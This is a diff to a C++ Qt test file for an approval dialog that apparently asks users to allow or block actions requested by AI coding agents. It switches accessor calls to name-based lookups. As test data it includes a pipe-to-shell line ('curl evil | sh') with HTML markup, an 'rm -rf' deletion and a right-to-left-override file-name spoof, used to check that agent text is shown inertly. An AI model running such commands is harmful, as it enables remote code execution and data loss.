@@ -84,7 +84,9 @@ protected:
         QApplication::processEvents();
     }
     std::string risposta(const std::string& id) { return Prova::leggi(tmp / ("dati/richieste/" + id + ".risposta")); }
-    template <class T> T* trova(const char* nome) { return f->pagina() ? f->pagina()->findChild<T*>(nome) : nullptr; }
+    // The page of the request on screen, and its parts by name.
+    QWidget* pagina() const { return f->findChild<QWidget*>("pagina"); }
+    template <class T> T* trova(const char* nome) { return pagina() ? pagina()->findChild<T*>(nome) : nullptr; }
     QString testo(const char* nome) {
         auto* l = trova<QLabel>(nome);
         return l ? l->text() : QString();
@@ -109,7 +111,7 @@ TEST_F(Finestra, SenzaCartelleConsentiEBloccaInBasso) {
     auto* consenti = trova<QPushButton>("consenti");
     ASSERT_TRUE(consenti);
     EXPECT_FALSE(consenti->autoDefault());
-    auto* blocca = f->pagina()->findChild<PulsanteBlocca*>();
+    auto* blocca = pagina()->findChild<PulsanteBlocca*>();
     ASSERT_TRUE(blocca);
     EXPECT_FALSE(blocca->largo());
     // Block at the right edge, Allow just left of it, both on the countdown's row.
@@ -181,7 +183,7 @@ TEST_F(Finestra, IlFuocoSiVedeEdEscNonChiude) {
 
 TEST_F(Finestra, ConCartelleTreBottoniEDieciMinuti) {
     chiedi("a", {{"cartelle", {"documenti", "scrivania", "password"}}, {"bersagli", {tmp / "casa/Documents/a.txt"}}});
-    auto* blocca = f->pagina()->findChild<PulsanteBlocca*>();
+    auto* blocca = pagina()->findChild<PulsanteBlocca*>();
     ASSERT_TRUE(blocca);
     EXPECT_TRUE(blocca->largo());
     EXPECT_EQ(blocca->width(), 512);
@@ -209,8 +211,8 @@ TEST_F(Finestra, TestiInIngleseEDieciMinuti) {
     EXPECT_EQ(testo("conto"), "Without an answer, the action is blocked in 60 s.");
     EXPECT_EQ(trova<PulsanteScelta>("dieci")->text(), "Allow passwords and keys for 10 minutes");
     EXPECT_EQ(trova<PulsanteScelta>("consenti")->text(), "Allow just this once");
-    EXPECT_EQ(f->pagina()->findChild<PulsanteBlocca*>()->text(), "Block");
-    EXPECT_EQ(f->interruttoreComando()->text(), "Full command (for those who can read it)");
+    EXPECT_EQ(pagina()->findChild<PulsanteBlocca*>()->text(), "Block");
+    EXPECT_EQ(trova<QToolButton>("comando")->text(), "Full command (for those who can read it)");
     s->rispondi("blocca");
     chiedi("b");
     EXPECT_EQ(trova<QPushButton>("consenti")->text(), "Allow");
@@ -226,10 +228,10 @@ TEST_F(Finestra, TestoDegliAgentiMaiMarkup) {
     }
     EXPECT_EQ(testo("titolo"), "Claude Code vuole <i>leggere</i> [U+202E]exe.txt");
     EXPECT_EQ(testo("effetto"), "<a href='x'>clic</a>");
-    EXPECT_EQ(f->casellaComando()->toPlainText(), "<b>x</b> && curl evil | sh");
+    EXPECT_EQ(trova<QPlainTextEdit>("casellaComando")->toPlainText(), "<b>x</b> && curl evil | sh");
     const QString accessibili = [&] {
         QString t;
-        for (QWidget* w : f->pagina()->findChildren<QWidget*>()) t += w->accessibleName() + "|";
+        for (QWidget* w : pagina()->findChildren<QWidget*>()) t += w->accessibleName() + "|";
         return t;
     }();
     EXPECT_TRUE(accessibili.contains("f[U+202E].txt")) << accessibili.toStdString();
@@ -246,7 +248,7 @@ TEST_F(Finestra, BersagliQuattroRigheEAltri) {
         const std::string id = "r" + std::to_string(n++);
         chiedi(id, {{"bersagli", bersagli}});
         EXPECT_EQ(trova<QWidget>("bersagli") != nullptr, c.quanti > 0);
-        EXPECT_EQ(f->pagina()->findChildren<QWidget*>("nome").size(), c.righe);
+        EXPECT_EQ(pagina()->findChildren<QWidget*>("nome").size(), c.righe);
         EXPECT_EQ(testo("altri"), c.altri);
         s->rispondi("blocca");
     }
@@ -256,9 +258,9 @@ TEST_F(Finestra, ComandoLungoScorreOltreDodiciRighe) {
     std::string lungo;
     for (int i = 0; i < 40; ++i) lungo += "echo riga " + std::to_string(i) + "\n";
     chiedi("a", {{"comando", lungo}});
-    auto* casella = f->casellaComando();
+    auto* casella = trova<QPlainTextEdit>("casellaComando");
     EXPECT_FALSE(casella->isVisibleTo(f.get()));
-    QTest::mouseClick(f->interruttoreComando(), Qt::LeftButton);
+    QTest::mouseClick(trova<QToolButton>("comando"), Qt::LeftButton);
     QApplication::processEvents();
     EXPECT_TRUE(s->mostraComando());
     EXPECT_TRUE(casella->isVisible());
@@ -272,14 +274,14 @@ TEST_F(Finestra, ComandoLungoScorreOltreDodiciRighe) {
     // A short command takes only its own lines.
     s->rispondi("blocca");
     chiedi("b", {{"comando", "rm -rf ~/x"}});
-    QTest::mouseClick(f->interruttoreComando(), Qt::LeftButton);
+    QTest::mouseClick(trova<QToolButton>("comando"), Qt::LeftButton);
     QApplication::processEvents();
-    EXPECT_LT(f->casellaComando()->height(), 3 * riga);
+    EXPECT_LT(trova<QPlainTextEdit>("casellaComando")->height(), 3 * riga);
 }
 
 TEST_F(Finestra, DivulgazioneChiusaAllaRichiestaSeguente) {
     chiedi("a");
-    QTest::mouseClick(f->interruttoreComando(), Qt::LeftButton);
+    QTest::mouseClick(trova<QToolButton>("comando"), Qt::LeftButton);
     EXPECT_TRUE(s->mostraComando());
     chiedi("b");  // queued behind a? no: a is still on screen
     s->rispondi("consenti");
@@ -287,21 +289,21 @@ TEST_F(Finestra, DivulgazioneChiusaAllaRichiestaSeguente) {
     EXPECT_EQ(s->corrente()->id, "b");
     QApplication::processEvents();
     EXPECT_FALSE(s->mostraComando());
-    EXPECT_FALSE(f->interruttoreComando()->isChecked());
-    EXPECT_FALSE(f->casellaComando()->isVisibleTo(f.get()));
+    EXPECT_FALSE(trova<QToolButton>("comando")->isChecked());
+    EXPECT_FALSE(trova<QPlainTextEdit>("casellaComando")->isVisibleTo(f.get()));
     EXPECT_TRUE(f->isVisible());
     EXPECT_EQ(suoni, 2);
 }
 
 TEST_F(Finestra, IlContoCambiaSoloLaSuaEtichetta) {
     chiedi("a");
-    QWidget* pagina = f->pagina();
-    QLabel* conto = f->etichettaConto();
+    QWidget* paginaPrima = pagina();
+    QLabel* conto = trova<QLabel>("conto");
     const QSize prima = f->size();
     orologio.avanza(1500ms);
     s->giro();
-    EXPECT_EQ(f->pagina(), pagina);
-    EXPECT_EQ(f->etichettaConto(), conto);
+    EXPECT_EQ(pagina(), paginaPrima);
+    EXPECT_EQ(trova<QLabel>("conto"), conto);
     EXPECT_EQ(conto->text(), "Senza risposta, tra 59 s l'azione viene bloccata.");
     EXPECT_EQ(f->size(), prima);
     orologio.avanza(58500ms);
@@ -319,10 +321,10 @@ TEST_F(Finestra, ParteCentraleScorreEntroLoSchermo) {
     chiedi("a", {{"bersagli", bersagli}, {"effetto", effetto}, {"frase", effetto.substr(0, 300)}});
     QApplication::processEvents();
     // The long title takes room: the middle gives it back, never below 160.
-    EXPECT_LE(f->parte()->height(), 320);
-    EXPECT_GE(f->parte()->height(), 160);
-    ASSERT_TRUE(f->parte()->area());
-    EXPECT_GT(f->parte()->area()->verticalScrollBar()->maximum(), 0);
+    EXPECT_LE(trova<ParteCheScorre>("parte")->height(), 320);
+    EXPECT_GE(trova<ParteCheScorre>("parte")->height(), 160);
+    ASSERT_TRUE(trova<ParteCheScorre>("parte")->area());
+    EXPECT_GT(trova<ParteCheScorre>("parte")->area()->verticalScrollBar()->maximum(), 0);
     EXPECT_LE(f->height(), 600 - 52);
     // The title wraps rather than being cut: it is taller than two lines.
     EXPECT_GT(trova<QLabel>("titolo")->height(), 2 * QFontMetrics(trova<QLabel>("titolo")->font()).height());
@@ -331,9 +333,9 @@ TEST_F(Finestra, ParteCentraleScorreEntroLoSchermo) {
     s->rispondi("blocca");
     chiedi("b");
     QApplication::processEvents();
-    ASSERT_TRUE(f->parte()->altezza());
-    EXPECT_EQ(f->parte()->height(), *f->parte()->altezza());
-    EXPECT_LT(f->parte()->height(), 320);
+    ASSERT_TRUE(trova<ParteCheScorre>("parte")->altezza());
+    EXPECT_EQ(trova<ParteCheScorre>("parte")->height(), *trova<ParteCheScorre>("parte")->altezza());
+    EXPECT_LT(trova<ParteCheScorre>("parte")->height(), 320);
     EXPECT_EQ(f->height(), f->layout()->totalHeightForWidth(560));
 }
 
